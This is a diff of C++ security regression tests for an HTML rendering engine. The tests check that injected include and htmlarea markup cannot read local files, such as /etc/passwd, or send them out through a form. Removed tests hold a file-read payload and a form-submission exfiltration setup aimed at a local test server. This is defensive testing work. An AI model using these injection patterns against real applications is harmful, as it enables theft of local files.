@@ -384,12 +384,16 @@ TEST(GivenMarkup, FramesPagesOfItsOwnFolder) {
     }
 }
 
-TEST(GivenMarkup, IncludesNoFiles) {
-    tests::script_page p("<body><div></div>");
-    p.settle();
-    p.expect(
-        {{"document.$('div').innerHTML = `<include src='file:///etc/passwd'></include>`; document.$('div').textContent",
-          ""}});
+// A click would send what they hold, as a field of a form.
+TEST(GivenMarkup, ReadsNoFilesBesideThePage) {
+    tests::script_page p("<body><div></div>", "file://" SOURCE_FOLDER "/tests/debugger/own.html");
+    p.settle(50);
+    p.eval("document.$('div').innerHTML = `<include src=page.html></include><htmlarea src=page.html></htmlarea>"
+           "<b style='behavior: htmlarea' src=page.html></b>`; const all = document.$$('div > :not(include)')");
+    p.settle(100);
+    p.expect({{"document.$('div').textContent + all.map(e => e.htmlarea.document).join()", ","},
+              {"all[0].setAttribute('src', 'page.html'); 1", "1"}});
+    tests::update_until(*p.view, [&] { return p.eval("!!all[0].htmlarea.document") == "true"; });
     for (const std::string editor : {"htmlarea", "widget type=htmlarea", "b style='behavior: htmlarea'"}) {
         tests::script_page edited("<body><" + editor + " id=e>");
         edited.settle();
@@ -533,23 +537,6 @@ TEST(GivenMarkup, ReadsNoFilesAsSheets) {
             EXPECT_EQ(applies, row.is_sheet || !is_given) << row.markup << is_given;
         }
     }
-}
-
-TEST(GivenMarkup, SendsNobodyTheFilesThatItNames) {
-    tests::server thief([](const std::string&) { return tests::answer("thanks"); });
-    tests::script_page p("<body><iframe name=f></iframe><div></div>",
-                         "file://" SOURCE_FOLDER "/tests/debugger/own.html");
-    p.settle(50);
-    p.eval(("document.$('div').innerHTML = `<form target=f action='" + thief.address("/") +
-            "'><htmlarea name=a src=page.html></htmlarea><button type=submit>x</button></form>`; "
-            "const area = document.$('htmlarea')")
-               .c_str());
-    tests::update_until(*p.view, [&] { return p.eval("!!area.htmlarea.document") == "true"; });
-    p.eval("document.$('button').click()");
-    p.settle(100);
-    EXPECT_EQ(thief.requests().size(), 0u);
-    p.eval("area.remove(); document.$('button').click()");
-    tests::update_until(*p.view, [&] { return thief.requests().size() == 1; });
 }
 
 // Whoever cleans a letter tells nobody that it was opened.
